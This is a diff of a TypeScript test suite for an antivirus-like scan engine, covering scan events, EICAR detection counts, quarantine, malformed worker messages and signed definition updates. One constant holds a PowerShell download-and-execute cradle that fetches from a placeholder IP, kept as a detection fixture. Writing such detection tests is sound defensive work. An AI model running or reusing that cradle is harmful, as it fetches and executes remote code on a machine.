@@ -10,6 +10,7 @@ import { fullTargets } from '../../app/engine/scan.js';
 import type { Detection, ScanProgress, ScanResult } from '../../app/engine/types.js';
 import { openChannel, sleep, until } from './channel.js';
 import { readLog } from './helpers.js';
+import { signedFetcher } from './signed-feed.js';
 
 const fixture = (name: string) => new URL(`../fixtures/${name}.js`, import.meta.url);
 const CRADLE = 'IEX (New-Object Net.WebClient).DownloadString("http://198.51.100.7/x")';
@@ -77,7 +78,7 @@ test('a custom scan through the channel: event order, reply, walk rules, log and
     const eicar = reply.results.find((d) => d.path === expected[0]);
     assert.deepEqual(
       { hits: eicar?.hits, score: eicar?.score, severity: eicar?.severity },
-      { hits: [EICAR_HIT, EICAR_HIT], score: 200, severity: 'critical' },
+      { hits: [EICAR_HIT], score: 100, severity: 'high' },
     );
     // Files: the four detections plus clean.txt; the depth-62 file, skipped folders and links are not listed.
     assert.deepEqual(
@@ -99,10 +100,7 @@ test('a custom scan through the channel: event order, reply, walk rules, log and
 
     await ch.engine.dispose();
     const log = readLog(join(ch.root, 'data'));
-    assert.match(
-      log,
-      new RegExp(`detected ${expected[0]} :: \\[特征\\] EICAR 测试签名; \\[特征\\] EICAR 测试签名\\n`),
-    );
+    assert.match(log, new RegExp(`detected ${expected[0]} :: \\[特征\\] EICAR 测试签名\\n`));
     assert.match(log, /scan done custom files=5\/5 detected=4\n/);
   } finally {
     await ch.close();
@@ -227,6 +225,24 @@ test('a worker that exits after three detections without "done" ends the scan wi
   }
 });
 
+test('a worker message of a known type but the wrong shape is logged and ignored; the scan goes on', async () => {
+  const ch = await openChannel({ scan: { workerUrl: fixture('scan-worker-malformed') } });
+  try {
+    const reply = (await ch.call('scan:quick')) as ScanResult;
+    assert.deepEqual(
+      { paths: reply.results.map((d) => d.path), scanned: reply.scanned, detected: reply.detected },
+      { paths: ['/nowhere/threat.exe'], scanned: 1, detected: 1 },
+    );
+    assert.equal(ch.events.filter(([n]) => n === 'scan:progress').length, 0);
+    await ch.engine.dispose();
+    const log = readLog(join(ch.root, 'data'));
+    assert.match(log, /scan worker error: a malformed "hits" message was ignored\n/);
+    assert.match(log, /scan worker error: a malformed "progress" message was ignored\n/);
+  } finally {
+    await ch.close();
+  }
+});
+
 test('a worker that crashes or cannot start still ends the scan, with "scan:done" and a log line', async () => {
   const cases: Array<[URL, RegExp, number]> = [
     [fixture('scan-worker-crash'), /scan worker failed: disk on fire\n/, 1],
@@ -273,7 +289,7 @@ test('automatic quarantine moves each detection after its "scan:hit" and counts 
     const listed = (await ch.call('quarantine:list')) as Array<{ original: string; hits: string[] }>;
     assert.deepEqual(
       listed.map((r) => [r.original, r.hits]).sort(),
-      files.map((f) => [f, [EICAR_HIT, EICAR_HIT]]),
+      files.map((f) => [f, [EICAR_HIT]]),
     );
     assert.ok(existsSync(join(target, 'clean.txt')));
   } finally {
@@ -312,17 +328,19 @@ test('the scan worker judges as the engine judge does: digest records, whitelist
   try {
     mkdirSync(join(root, 'target'));
     for (const [name, data] of files) writeFileSync(at(name), data);
-    ch.engine.setDefinitionsFetcher(async () => ({
-      ...builtinDefinitions(),
-      version: 'agree-1',
-      hashes: [
-        { name: 'Upper', sha256: sha(content['sha-upper.txt']!).toUpperCase() },
-        { name: 'Md5', md5: md5(content['md5-only.txt']!) },
-        { name: 'Both', sha256: sha(content['both.txt']!), md5: md5(content['both.txt']!) },
-        { name: 'Whole big file', sha256: sha(big) },
-        { name: 'First 64 MiB', sha256: sha(big.subarray(0, 64 * 1024 * 1024)) },
-      ],
-    }));
+    ch.engine.setDefinitionsFetcher(
+      signedFetcher({
+        ...builtinDefinitions(),
+        version: 'agree-1',
+        hashes: [
+          { name: 'Upper', sha256: sha(content['sha-upper.txt']!).toUpperCase() },
+          { name: 'Md5', md5: md5(content['md5-only.txt']!) },
+          { name: 'Both', sha256: sha(content['both.txt']!), md5: md5(content['both.txt']!) },
+          { name: 'Whole big file', sha256: sha(big) },
+          { name: 'First 64 MiB', sha256: sha(big.subarray(0, 64 * 1024 * 1024)) },
+        ],
+      }),
+    );
     assert.equal((await ch.engine.updateDefinitions()).ok, true);
 
     const reply = (await ch.call('scan:paths', [join(root, 'target')])) as ScanResult;
@@ -333,8 +351,10 @@ test('the scan worker judges as the engine judge does: digest records, whitelist
       judged.filter((d): d is Detection => d !== null && d.hits.length > 0).sort(byPath),
     );
     assert.deepEqual(Object.fromEntries(reply.results.map((d) => [basename(d.path), d.hits])), {
-      'eicar.com': [EICAR_HIT, EICAR_HIT],
+      'eicar.com': [EICAR_HIT],
       'eicar-lower.txt': [EICAR_HIT],
+      // Past the first 128 KiB: the whole file is matched.
+      'late.bin': [EICAR_HIT],
       'cradle.ps1': ['[特征] 可疑 PowerShell 下载执行'],
       'sha-upper.txt': ['[哈希] Upper'],
       'md5-only.txt': ['[哈希] Md5'],
